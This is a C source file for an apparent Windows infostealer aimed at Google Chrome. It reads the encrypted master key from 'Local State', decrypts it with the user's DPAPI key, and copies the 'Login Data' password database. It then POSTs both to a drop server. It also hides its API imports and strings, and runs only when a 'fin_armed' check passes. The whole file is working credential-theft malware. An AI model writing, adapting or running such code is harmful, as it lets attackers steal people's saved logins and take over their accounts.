/* Collects a Chromium profile's saved logins: the master key from "Local
 * State", unwrapped with the user's DPAPI key, and a copy of "Login Data",
 * both uploaded to a drop server. */
#include "fin.h"

#include <shlobj.h>
#include <wincrypt.h>
#include <wininet.h>

#define APIS(X)                                                                                    \
  X(crypt32, BOOL, CryptUnprotectData, (DATA_BLOB *, LPWSTR *, DATA_BLOB *, PVOID,                 \
    CRYPTPROTECT_PROMPTSTRUCT *, DWORD, DATA_BLOB *))                                              \
  X(crypt32, BOOL, CryptStringToBinaryA, (LPCSTR, DWORD, DWORD, BYTE *, DWORD *, DWORD *, DWORD *)) \
  X(kernel32, BOOL, CopyFileA, (LPCSTR, LPCSTR, BOOL))                                             \
  X(wininet, HINTERNET, InternetOpenA, (LPCSTR, DWORD, LPCSTR, LPCSTR, DWORD))                     \
  X(wininet, HINTERNET, InternetConnectA, (HINTERNET, LPCSTR, INTERNET_PORT, LPCSTR, LPCSTR, DWORD, DWORD, DWORD_PTR)) \
  X(wininet, HINTERNET, HttpOpenRequestA, (HINTERNET, LPCSTR, LPCSTR, LPCSTR, LPCSTR, LPCSTR *, DWORD, DWORD_PTR)) \
  X(wininet, BOOL, HttpSendRequestA, (HINTERNET, LPCSTR, DWORD, LPVOID, DWORD))
FIN_TABLE(APIS)

static char *slurp(const char *path, DWORD *n) {
  HANDLE f = CreateFileA(path, GENERIC_READ, FILE_SHARE_READ | FILE_SHARE_WRITE, NULL, OPEN_EXISTING, 0, NULL);
  char *buf = NULL;
  if (f == INVALID_HANDLE_VALUE) return NULL;
  *n = GetFileSize(f, NULL);
  if ((buf = malloc(*n + 1)) && ReadFile(f, buf, *n, n, NULL)) buf[*n] = 0;
  CloseHandle(f);
  return buf;
}

static void upload(const char *what, const void *data, DWORD n) {
  char host[32];
  HINTERNET i = A.InternetOpenA("Mozilla/5.0", INTERNET_OPEN_TYPE_DIRECT, NULL, NULL, 0);
  HINTERNET c = A.InternetConnectA(i, fin_str(FIN_T(drop, "logs.example.test"), host, sizeof host), 80, NULL, NULL,
                                   INTERNET_SERVICE_HTTP, 0, 0);
  HINTERNET r = A.HttpOpenRequestA(c, "POST", what, NULL, NULL, NULL, 0, 0);
  A.HttpSendRequestA(r, NULL, 0, (LPVOID)data, n);
  InternetCloseHandle(r);
  InternetCloseHandle(c);
  InternetCloseHandle(i);
}

static void master_key(const char *profile_root) {
  char path[MAX_PATH], t[32];
  DWORD n = 0, raw_len = 0;
  snprintf(path, sizeof path, "%s\\%s", profile_root, fin_str(FIN_T(state, "Local State"), t, sizeof t));
  char *json = slurp(path, &n);
  char *k = json ? strstr(json, "\"encrypted_key\":\"") : NULL;
  if (k) {
    k += 17;
    *strchr(k, '"') = 0;
    BYTE raw[1024];
    raw_len = sizeof raw;
    if (A.CryptStringToBinaryA(k, 0, CRYPT_STRING_BASE64, raw, &raw_len, NULL, NULL) && raw_len > 5) {
      DATA_BLOB in = {raw_len - 5, raw + 5}, out = {0};  /* skip the "DPAPI" prefix */
      if (A.CryptUnprotectData(&in, NULL, NULL, NULL, NULL, 0, &out)) {
        upload("/k", out.pbData, out.cbData);
        LocalFree(out.pbData);
      }
    }
  }
  free(json);
}

int fin_main(int argc, char **argv) {
  char local[MAX_PATH], root[MAX_PATH], src[MAX_PATH], tmp[MAX_PATH], t[64];
  DWORD n = 0;
  (void)argc;
  (void)argv;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  SHGetFolderPathA(NULL, CSIDL_LOCAL_APPDATA, NULL, 0, local);
  snprintf(root, sizeof root, "%s\\%s", local, fin_str(FIN_T(chrome, "Google\\Chrome\\User Data"), t, sizeof t));
  master_key(root);
  snprintf(src, sizeof src, "%s\\%s", root, fin_str(FIN_T(logins, "Default\\Login Data"), t, sizeof t));
  GetTempPathA(sizeof tmp, tmp);
  strncat(tmp, "ld.tmp", sizeof tmp - strlen(tmp) - 1);
  if (A.CopyFileA(src, tmp, FALSE)) {
    char *db = slurp(tmp, &n);
    if (db) upload("/l", db, n);
    free(db);
    DeleteFileA(tmp);
  }
  return 0;
}
